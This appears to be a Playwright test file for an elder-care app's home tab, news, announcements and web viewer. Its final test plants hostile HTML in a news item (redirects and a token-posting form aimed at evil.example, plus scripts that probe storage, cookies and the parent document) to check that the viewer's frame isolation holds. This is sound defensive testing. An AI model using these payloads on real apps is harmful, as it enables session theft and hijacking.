/**
 * The home tab and the community content it leads to, in a phone browser
 * against the demo server: the institution chooser of a new account, the news
 * by type and the web viewer (rich text with a picture, a video), the
 * announcements, and a change of institution made on the my tab.
 */
import { test, expect, framesRendered, pullToRefresh, pushInApp, snap, topPage, touchDrag } from './fixtures';
import { spinner, toast } from './account-helpers';
import {
  INSTITUTION_1,
  INSTITUTION_2,
  chooseByApi,
  chooser,
  countRequests,
  homeRows,
  homeTab,
  newAccount,
  savedUser,
  startSignedIn,
  viewer,
  viewerFrame,
} from './home-helpers';

// The tests of this file can run at the same time against one demo server, so each registers an
// account of its own. The row counts below also lean on separate institutions: the test that
// inserts a news row does it under institution 3, which leaves the 12 rows of institution 1 and
// the 8 of institution 2 as they are.
test.describe.configure({ mode: 'parallel' });

// Follows one account through three starts of the app: dialog dismissed, dialog answered, dialog
// gone. The account has to come from newAccount without a chooseByApi call, since a saved
// institution would keep the dialog from showing.
test('a new account is asked for its institution on the home tab, and its news load once it has chosen', { tag: '@dates' }, async ({ page, request, server }, testInfo) => {
  const account = await newAccount(request, server);
  // Waiting starts before the app does. The request goes out during the start, so a wait set up
  // after startSignedIn could miss it and run into its timeout.
  const version = page.waitForRequest((r) => r.url().includes('/system/appVersion/latest'));
  await startSignedIn(page, account);
  // The silent version check runs, and says nothing.
  await version;

  const dialog = chooser(page);
  await expect(dialog).toBeVisible();
  await expect(dialog.locator('.organization-dialog__title')).toHaveText('选择机构');
  await expect(dialog).toContainText('选择您的机构即可查看对应机构信息');
  // An array makes toHaveText check the number and the order too: a fourth institution or a
  // swapped pair fails here.
  await expect(dialog.locator('.organization-dialog__item')).toHaveText([INSTITUTION_1.name, INSTITUTION_2.name, '榆禾颐养·通州康养中心']);
  // The tab underneath: banner, the four entrances in order, the heading, and no news yet.
  await expect(homeTab(page).getByTestId('home-entrance')).toHaveText(['信息公告', '特色活动', '日常活动', '最新菜谱']);
  await expect(homeTab(page).locator('.home-tab__title')).toHaveText('榆禾资讯');
  await expect(homeTab(page).locator('.van-swipe__indicator')).toHaveCount(3);
  await expect(homeRows(page)).toHaveCount(0);
  await snap(page, testInfo, 'chooser');

  // Neither back nor a tap beside it closes the dialog.
  await page.goBack();
  // A raw click at viewport coordinates, aimed at no element, so it lands on whatever covers that
  // point while the dialog is open.
  await page.mouse.click(20, 60);
  await expect(dialog).toBeVisible();

  // "知道了" chooses nothing: the next start asks again.
  await dialog.getByRole('button', { name: '知道了' }).click();
  await expect(dialog).toBeHidden();
  // No news: nothing below the heading, not even the footer.
  await expect(homeTab(page).getByTestId('home-news-none')).toBeAttached();
  // toBeHidden also passes when the element does not exist, so the footer may be absent or merely
  // invisible.
  await expect(homeTab(page).locator('.van-list__finished-text')).toBeHidden();
  await snap(page, testInfo, 'no-institution');
  // `?? null` treats a missing institutionId and a stored null alike: both mean that nothing was
  // chosen.
  expect((await savedUser(page)).institutionId ?? null).toBeNull();
  await page.reload();
  await expect(dialog).toBeVisible();

  // Set up before the tap, because the request leaves as soon as the item is clicked.
  const saved = page.waitForRequest((r) => r.url().includes('/saveOrganization'));
  await dialog.getByRole('button', { name: INSTITUTION_2.name }).click();
  // The body has to hold these two fields and no further value. The user id is compared as a
  // string, the form chooseByApi sends as well.
  expect((await saved).postDataJSON()).toEqual({ institutionId: INSTITUTION_2.id, userId: String(account.user.userId) });
  await expect(toast(page, '设置成功')).toBeVisible();
  await expect(homeRows(page).first()).toContainText(INSTITUTION_2.firstNews);
  await expect(spinner(page)).toBeHidden();
  // The choice must also reach the saved user on the device, because that copy is what the app
  // starts from after the reload below.
  expect((await savedUser(page)).institutionId).toBe(INSTITUTION_2.id);
  // Thumbnails are the server's pictures, faded in.
  await expect(homeRows(page).first().locator('.picture-image')).toHaveAttribute('data-status', 'loaded');
  await snap(page, testInfo, 'news');

  // Chosen once, never asked again.
  await page.reload();
  await expect(homeRows(page).first()).toContainText(INSTITUTION_2.firstNews);
  // Checked after the news rows have appeared. Straight after the reload the count would be 0 on a
  // page still empty, and the check would prove nothing.
  await expect(chooser(page)).toHaveCount(0);
});

// One long walk: paging on the home tab, then lazy loading and swiping between the news tabs, then
// two items of the second tab in the viewer. Later steps reuse the state of earlier ones, such as
// the request counter and the tab left active, so the order matters.
test('"更多" shows the news by type; tabs keep their rows; an item opens in the viewer as rich text or as a video', { tag: '@dates' }, async ({ page, request, server }, testInfo) => {
  const account = await newAccount(request, server);
  // Has to come before startSignedIn: chooseByApi also puts the institution into account.user, and
  // that object is what gets saved as the signed-in user. The other way round the app would start
  // with a user that has no institution.
  await chooseByApi(request, account, INSTITUTION_1.id);
  await startSignedIn(page, account);
  // Also a barrier: once the 12 rows are there, the request for page 1 is over, so the listener
  // added below does not record it.
  await expect(homeRows(page)).toHaveCount(12);

  // Twelve rows, fewer than a page of 15: dragging up still asks for page 2, and only its empty answer ends paging.
  const pages: string[] = [];
  page.on('request', (r) => {
    const url = new URL(r.url());
    // Each list request is noted as "pageNum/pageSize"; pageNum=2 with pageSize=15 becomes "2/15".
    if (url.pathname.endsWith('/counsel/list')) pages.push(`${url.searchParams.get('pageNum')}/${url.searchParams.get('pageSize')}`);
  });
  // As many drags as it takes to reach the end of the list.
  await expect(async () => {
    // toPass runs this block again until the expectation inside holds. The guard stops the
    // dragging once page 2 has been asked for, so a retry adds no needless gesture.
    if (!pages.includes('2/15')) await touchDrag(page, { x: 200, y: 650 }, { x: 200, y: 150 }, 8);
    expect(pages).toContain('2/15');
  }).toPass({ timeout: 20_000 });
  // An exact match on the whole record: page 2 was asked for once, page 1 was not loaded again,
  // and the empty answer led to no request for page 3.
  expect(pages).toEqual(['2/15']);
  await expect(homeTab(page).locator('.van-list__finished-text')).toHaveText('没有更多');
  await expect(homeRows(page)).toHaveCount(12);
  // At the end of the list the footer shows above the tab bar.
  await homeTab(page).locator('.paged-list__scroll').evaluate((el) => el.scrollTo(0, el.scrollHeight));
  // boundingBox gives null for an element that is not visible; the footer text checked above is
  // what makes the `!` hold.
  const footer = (await homeTab(page).locator('.van-list__finished-text').boundingBox())!;
  const bar = (await page.locator('.home-page__bar').boundingBox())!;
  // One pixel of tolerance for fractional layout: with the bar's top at 700, a footer ending at
  // 701 passes and one ending at 702 fails.
  expect(footer.y + footer.height).toBeLessThanOrEqual(bar.y + 1);
  await snap(page, testInfo, 'home-end');

  // Counting starts before the news page opens, so a load of the second tab made too early would
  // be caught. The returned object is live: its count reads 0 before that tab is shown, 1 after
  // the tap, and must still be 1 after the swipe.
  const healthLoads = countRequests(page, 'vemu-app/app/elder/counsel/list', { counselType: '2' });
  await homeTab(page).getByTestId('home-news-more').click();
  const news = page.locator('.d-page[data-route="news/list"]');
  await expect(news.locator('.app-bar__title')).toHaveText('榆禾资讯');
  const tabs = news.locator('.van-tab');
  await expect(tabs).toHaveText(['社区新闻', '健康养生', '政策资讯', '活动风采']);
  // Four types: the bar scrolls sideways.
  await expect(news.locator('.van-tabs__nav--complete')).toHaveCount(1);
  const panes = news.getByTestId('news-tab');
  await expect(news.locator('[data-type="1"] .news-list-item')).toHaveCount(3);
  await snap(page, testInfo, 'news-by-type');
  // A tab loads when it is first shown, not before.
  expect(healthLoads.count).toBe(0);

  await tabs.nth(1).click();
  await expect(news.locator('[data-type="2"] .news-list-item')).toHaveCount(4);
  // A plain read without retries. It can stand here because the four rows above are already
  // visible, so their request has been counted.
  expect(healthLoads.count).toBe(1);
  await tabs.nth(0).click();
  await expect(news.locator('[data-type="1"] .news-list-item')).toHaveCount(3);
  // Once the pages have slid back to the first tab, a swipe to the left leads to the next tab again, which shows what it held.
  await expect(news.locator('.van-swipe__track')).toHaveCSS('transform', 'matrix(1, 0, 0, 1, 0, 0)');
  await framesRendered(page);
  // Measured only after the track is back at its resting position; in the middle of the slide the
  // pane's x would be off and the drag would start in the wrong place.
  const box = (await panes.first().boundingBox())!;
  // Runs from 30 px inside the right edge to 30 px inside the left one. For a pane at x 0 and 390
  // wide that is 360 to 30, a move of 330 px sideways against 5 px down, so it counts as a
  // horizontal swipe and not as scrolling.
  await touchDrag(page, { x: box.x + box.width - 30, y: box.y + 200 }, { x: box.x + 30, y: box.y + 205 }, 10);
  await expect(tabs.nth(1)).toHaveClass(/van-tab--active/);
  await expect(news.locator('[data-type="2"] .news-list-item')).toHaveCount(4);
  // The four rows are back without a second request, so they are the ones the tab kept.
  expect(healthLoads.count).toBe(1);
  await snap(page, testInfo, 'health-tab');

  // A rich-text item: its title on the bar, its picture within the width.
  const article = news.locator('[data-type="2"] .news-list-item').first();
  await expect(article).toContainText('冬季养生：长者如何预防感冒');
  await article.click();
  await expect(viewer(page).locator('.app-bar__title')).toHaveText('冬季养生：长者如何预防感冒');
  // It shows in the viewer's document frame, the only frame of the app.
  await expect(viewer(page).locator('.h5-page__frame')).toHaveAttribute('src', /^h5-frame\.html#/);
  await expect(page.locator('iframe')).toHaveCount(1);
  const picture = viewerFrame(page).locator('img');
  await expect(picture).toBeVisible();
  // Both conditions are needed: `complete` is also true for a picture that failed to load, and
  // only a decoded one has a naturalWidth above 0.
  await expect.poll(() => picture.evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);
  // Evaluated inside the frame, so documentElement is the article's own document and the limit is
  // the frame's width, not the app's.
  const width = await picture.evaluate((img: HTMLImageElement) => img.getBoundingClientRect().width <= document.documentElement.clientWidth);
  expect(width).toBe(true);
  // The app's rich-text stylesheets are in the document, and applied.
  await expect(viewerFrame(page).locator('link[rel="stylesheet"]')).toHaveCount(3);
  // "normal" is the computed line height when no style sets one. The link elements counted above
  // could be present without having loaded, so this polls until their rules take effect.
  await expect.poll(() => viewerFrame(page).locator('body').evaluate((b) => getComputedStyle(b).lineHeight)).not.toBe('normal');
  await expect(spinner(page)).toBeHidden();
  await snap(page, testInfo, 'article');
  await viewer(page).locator('.app-bar__back').click();
  await expect(topPage(page)).toHaveAttribute('data-route', 'news/list');

  // The video item opens its own address.
  const video = news.locator('[data-type="2"] .news-list-item').last();
  await expect(video).toContainText('手指操');
  await video.click();
  await expect(viewer(page).locator('.app-bar__title')).toHaveText('手指操：每天十分钟，延缓认知衰退');
  const frame = viewer(page).locator('.h5-page__frame');
  // Unlike the rich-text item, whose frame loads h5-frame.html with a fragment, the video's frame
  // points straight at an absolute http address ending in .mp4.
  await expect(frame).toHaveAttribute('src', /^http:\/\/[^/]+\/.+\.mp4$/);
  await expect(frame).not.toHaveClass(/h5-page__frame--hidden/);
  await snap(page, testInfo, 'video');
});

// Opens two announcements from the same list, one with text and one with a video. Both must keep
// the fixed title "公告详情", whereas a news item puts its own title on the bar.
test('"信息公告" lists the announcements; one opens as "公告详情" with its title and period above its content', { tag: '@dates' }, async ({ page, request, server }, testInfo) => {
  const account = await newAccount(request, server);
  await chooseByApi(request, account, INSTITUTION_1.id);
  await startSignedIn(page, account);
  await homeTab(page).getByTestId('home-entrance').filter({ hasText: '信息公告' }).click();
  const list = page.locator('.d-page[data-route="announcement/list"]');
  await expect(list.locator('.app-bar__title')).toHaveText('信息公告');
  const rows = list.locator('.announcement-list-item');
  await expect(rows).toHaveCount(6);
  // The foot must hold two dates with 至 between them; other text around the dates is allowed.
  await expect(rows.first().locator('.content-row__foot')).toHaveText(/\d{4}-\d{2}-\d{2}.*至.*\d{4}-\d{2}-\d{2}/);
  await expect(rows.first().locator('.picture-image')).toHaveAttribute('data-status', 'loaded');
  await snap(page, testInfo, 'announcements');

  const notice = rows.filter({ hasText: '消防安全演练通知' });
  await notice.click();
  await expect(viewer(page).locator('.app-bar__title')).toHaveText('公告详情');
  // Direct children of the body only. The title and the period are expected as the first two of
  // them, ahead of the announcement's own content.
  const paragraphs = viewerFrame(page).locator('body > p');
  await expect(paragraphs.nth(0)).toHaveText('消防安全演练通知');
  await expect(paragraphs.nth(0)).toHaveCSS('text-align', 'center');
  // Anchored at both ends, with the seconds optional on either side: "2030-01-02 09:00 至
  // 2030-01-03 18:00:00" passes, a lone start time does not.
  await expect(paragraphs.nth(1)).toHaveText(/^\d{4}-\d{2}-\d{2} \d{2}:\d{2}(:\d{2})? 至 \d{4}-\d{2}-\d{2} \d{2}:\d{2}(:\d{2})?$/);
  await expect(viewerFrame(page).getByText('本周五上午 10 点进行消防疏散演练，请家属知悉。')).toBeVisible();
  // The document's own title does not replace "公告详情" (the frame has loaded and told its title by now).
  await (await (await viewer(page).locator('.h5-page__frame').elementHandle())!.contentFrame())!.waitForLoadState('load');
  await framesRendered(page);
  await expect(viewer(page).locator('.app-bar__title')).toHaveText('公告详情');
  await snap(page, testInfo, 'announcement');
  await viewer(page).locator('.app-bar__back').click();

  await rows.filter({ hasText: '院区宣传片上线' }).click();
  await expect(viewer(page).locator('.app-bar__title')).toHaveText('公告详情');
  await expect(viewer(page).locator('.h5-page__frame')).toHaveAttribute('src', /\.mp4$/);
});

// Reaches the two detail routes through pushInApp, since the taps in the tests above lead to the
// web viewer instead. The ids come from list answers, so they belong to items this account can
// see.
test('the detail screens show the item: "资讯详情" with its "发布时间：" line, "公告详情" with its period', { tag: '@dates' }, async ({ page, request, server }, testInfo) => {
  const account = await newAccount(request, server);
  await chooseByApi(request, account, INSTITUTION_1.id);
  // The answer to the home tab's own list request supplies the id, so the wait must be in place
  // before the app starts.
  const list = page.waitForResponse((r) => r.url().includes('/counsel/list'));
  await startSignedIn(page, account);
  const [first] = ((await (await list).json()) as { rows: Array<{ id: string }> }).rows;
  await pushInApp(page, 'news/detail', { id: first.id });
  const detail = topPage(page);
  await expect(detail.locator('.app-bar__title')).toHaveText('资讯详情');
  const frame = page.locator('.d-page[data-route="news/detail"]').frameLocator('[data-testid="rich-text-frame"]');
  await expect(frame.locator('h1')).toHaveText(INSTITUTION_1.firstNews);
  await expect(frame.getByText(/^发布时间：\d{4}-\d{2}-\d{2} \d{2}:\d{2}/)).toBeVisible();
  await expect(frame.locator('img')).toBeVisible();
  await expect(spinner(page)).toBeHidden();
  await snap(page, testInfo, 'news-detail');
  await detail.locator('.app-bar__back').click();
  // Count 0 asks for the page to be gone from the document, not just covered by another one.
  await expect(page.locator('.d-page[data-route="news/detail"]')).toHaveCount(0);

  // This call does not go through the app, so it has to carry the account's Authorization header
  // itself.
  const notices = await request.get('/prod-api/vemu-app/app/elder/informationDelivery/list', {
    headers: { Authorization: account.authorization },
    params: { pageNum: '1', pageSize: '10' },
  });
  const [notice] = ((await notices.json()) as { rows: Array<{ id: string; title: string }> }).rows;
  await pushInApp(page, 'announcement/detail', { id: notice.id });
  await expect(topPage(page).locator('.app-bar__title')).toHaveText('公告详情');
  const noticeFrame = page.locator('.d-page[data-route="announcement/detail"]').frameLocator('[data-testid="rich-text-frame"]');
  // Compared with the title from the API answer, so the check does not depend on which
  // announcement comes first.
  await expect(noticeFrame.locator('h1')).toHaveText(notice.title);
  await expect(noticeFrame.getByText(/ 至 /).first()).toBeVisible();
  await snap(page, testInfo, 'announcement-detail');
});

test('an institution changed on the my tab shows on the home tab once it is refreshed', async ({ page, request, server }, testInfo) => {
  const account = await newAccount(request, server);
  await chooseByApi(request, account, INSTITUTION_1.id);
  await startSignedIn(page, account);
  await expect(homeRows(page).first()).toContainText(INSTITUTION_1.firstNews);

  await page.locator('.home-page__bar').getByText('我的', { exact: true }).click();
  await page.getByTestId('my-institution').click();
  await page.locator('.my-tab__chooser-item').filter({ hasText: INSTITUTION_2.name }).click();
  // Waiting for the confirmation and the new name makes sure the change has gone through before
  // the tab is left; otherwise the old news seen next could simply mean that it was still pending.
  await expect(toast(page, '设置成功')).toBeVisible();
  await expect(page.getByTestId('my-institution')).toContainText(INSTITUTION_2.name);

  await page.locator('.home-page__bar').getByText('首页', { exact: true }).click();
  // The tab does not follow the change by itself…
  await expect(homeRows(page).first()).toContainText(INSTITUTION_1.firstNews);
  // …until it is refreshed.
  await pullToRefresh(page, '[data-testid="home-tab-page"] .paged-list__scroll');
  await expect(homeRows(page).first()).toContainText(INSTITUTION_2.firstNews);
  // The refresh replaces the list: 8 rows are institution 2's alone, while appending them to the
  // 12 already shown would give 20.
  await expect(homeRows(page)).toHaveCount(8);
  await snap(page, testInfo, 'refreshed');
});

// Stores a news item full of scripts, opens it in the viewer and judges the outcome from two
// sides: what the script inside the frame reports about its attempts, and what the app's address,
// storage and the recorded requests show.
test("a news item's hostile HTML cannot read the app's storage or navigate the app", async ({ page, request, server, cspViolations }, testInfo) => {
  // Each probe stores the result as text, or "refused" when the attempt throws, and the collected
  // object is written to #out as JSON at the end. The meta refresh replaces the document after 3
  // seconds, so #out, #onerror and #js have to be used before that.
  const hostile = `<p id="marker">恶意资讯</p><pre id="out"></pre>
    <base href="https://evil.example/">
    <meta http-equiv="refresh" content="3;url=https://evil.example/refresh">
    <img id="broken" src="nothing-here.png" onerror="document.getElementById('onerror').textContent = (function () { try { top.location.href = 'https://evil.example/onerror'; return 'navigated'; } catch (e) { return 'refused'; } })()">
    <p id="onerror"></p>
    <a id="js" href="javascript:void(top.location.href='https://evil.example/js')">javascript 链接</a>
    <form id="form" action="https://evil.example/form" method="post" target="_top"><input name="token" value="x"></form>
    <script>
      var out = {};
      function probe(name, fn) { try { out[name] = String(fn()); } catch (e) { out[name] = 'refused'; } }
      probe('storage', function () { return localStorage.getItem('CapacitorStorage._userDataKey'); });
      probe('parentStorage', function () { return parent.localStorage.getItem('CapacitorStorage._userDataKey'); });
      probe('topStorage', function () { return window.top.localStorage.length; });
      probe('cookie', function () { return document.cookie; });
      probe('parentDocument', function () { return parent.document.title; });
      probe('topLocation', function () { return top.location.href; });
      probe('topNavigate', function () { window.top.location = 'https://evil.example/top'; return 'asked'; });
      probe('topReplace', function () { window.top.location.replace('https://evil.example/replace'); return 'asked'; });
      probe('form', function () { document.getElementById('form').submit(); return 'asked'; });
      document.getElementById('out').textContent = JSON.stringify(out);
    </script>`;
  const { withDatabase } = await import('./account-helpers');
  // The HTML goes in as a bound parameter, so its quotes need no escaping. The id returned by the
  // insert is kept for the clean-up in the finally block.
  const newsId = await withDatabase(server, (db) =>
    db.insert(
      `INSERT INTO news (institution_id, title, counsel_type, introduction, content, top, create_time, publish_time)
       VALUES (3, '恶意资讯', '1', '一条带脚本的资讯', ?, '1', '2099-01-01 00:00:00', '2099-01-01 00:00:00')`,
      [hostile],
    ),
  );
  const evil: string[] = [];
  // Registered before the app starts, so that requests to this host are answered here and none
  // reaches the network. The prefix tells who asked: "app" for the page's main frame, "frame" for
  // any other.
  await page.route('https://evil.example/**', (r) => {
    evil.push(`${r.request().frame() === page.mainFrame() ? 'app' : 'frame'} ${r.request().url()}`);
    return r.fulfill({ contentType: 'text/html', body: '<p id="evil">evil</p>' });
  });
  try {
    const account = await newAccount(request, server);
    await chooseByApi(request, account, '3');
    await startSignedIn(page, account);
    // The raw string is kept rather than the parsed user, so the comparison further down notices a
    // change in any field.
    const before = await page.evaluate(() => localStorage.getItem('CapacitorStorage._userDataKey'));
    await homeRows(page).filter({ hasText: '恶意资讯' }).click();
    await expect(viewer(page).locator('.app-bar__title')).toHaveText('恶意资讯');
    // Read once the viewer is open, so that a change of address made by opening it does not count
    // as navigation by the document.
    const appUrl = page.url();
    const frame = viewerFrame(page);
    // The script fills #out in its last statement; once there is text, the probes have all run.
    await expect(frame.locator('#out')).not.toBeEmpty();
    const out = JSON.parse((await frame.locator('#out').textContent()) ?? '{}') as Record<string, string>;
    // toMatchObject ignores further keys, and "form" is left out on purpose of this list: submit()
    // can return normally without the form going anywhere. Whether it moved the app shows in the
    // recorded requests instead.
    expect(out).toMatchObject({
      storage: 'refused', parentStorage: 'refused', topStorage: 'refused', cookie: 'refused', parentDocument: 'refused',
      topLocation: 'refused', topNavigate: 'refused', topReplace: 'refused',
    });
    // Either word is accepted, as this only waits until the error handler has run. Whether the app
    // was really moved is settled by the address checks below.
    await expect(frame.locator('#onerror')).toHaveText(/refused|navigated/);
    await frame.locator('#js').click();
    await snap(page, testInfo, 'hostile');
    // The frame's own refresh leads it away (inside the frame only).
    await expect.poll(() => evil, { timeout: 20_000 }).toContain('frame https://evil.example/refresh');
    await expect(frame.locator('#evil')).toBeVisible();

    // The app stayed where it was, with its storage as it was, and still works.
    expect(page.url()).toBe(appUrl);
    expect(page.mainFrame().url()).toBe(appUrl);
    // Requests from inside the frame are allowed, as the refresh makes one; a single entry
    // starting with "app " would mean that the app itself was led away.
    expect(evil.filter((e) => e.startsWith('app '))).toEqual([]);
    expect(await page.evaluate(() => localStorage.getItem('CapacitorStorage._userDataKey'))).toBe(before);
    await expect(topPage(page)).toHaveAttribute('data-route', 'H5WebViewPage');
    // Back steps out of the page the frame reached by itself, then closes the viewer.
    await viewer(page).locator('.app-bar__back').click();
    // The first back only undoes the frame's own navigation, so the viewer must still be on top;
    // it takes the second one to reach the home tab.
    await expect(frame.locator('#evil')).toHaveCount(0);
    await expect(topPage(page)).toHaveAttribute('data-route', 'H5WebViewPage');
    await viewer(page).locator('.app-bar__back').click();
    await expect(topPage(page)).toHaveAttribute('data-route', 'homePage');
    await expect(homeRows(page).first()).toBeVisible();
    // What the document's policy refused on the way (its <base>) was expected here.
    expect(cspViolations.every((v) => /base-uri|evil\.example/.test(v)), cspViolations.join('\n')).toBe(true);
    // Empties the array in place, so the list the fixture handed out is cleared too; assigning a
    // new array would change just the local name.
    cspViolations.length = 0;
  } finally {
    // Runs whether the test passed or failed. The server lives for the whole run, so a row left
    // behind would stay in institution 3's news for later tests.
    await withDatabase(server, (db) => db.run('DELETE FROM news WHERE id = ?', [newsId]));
  }
});
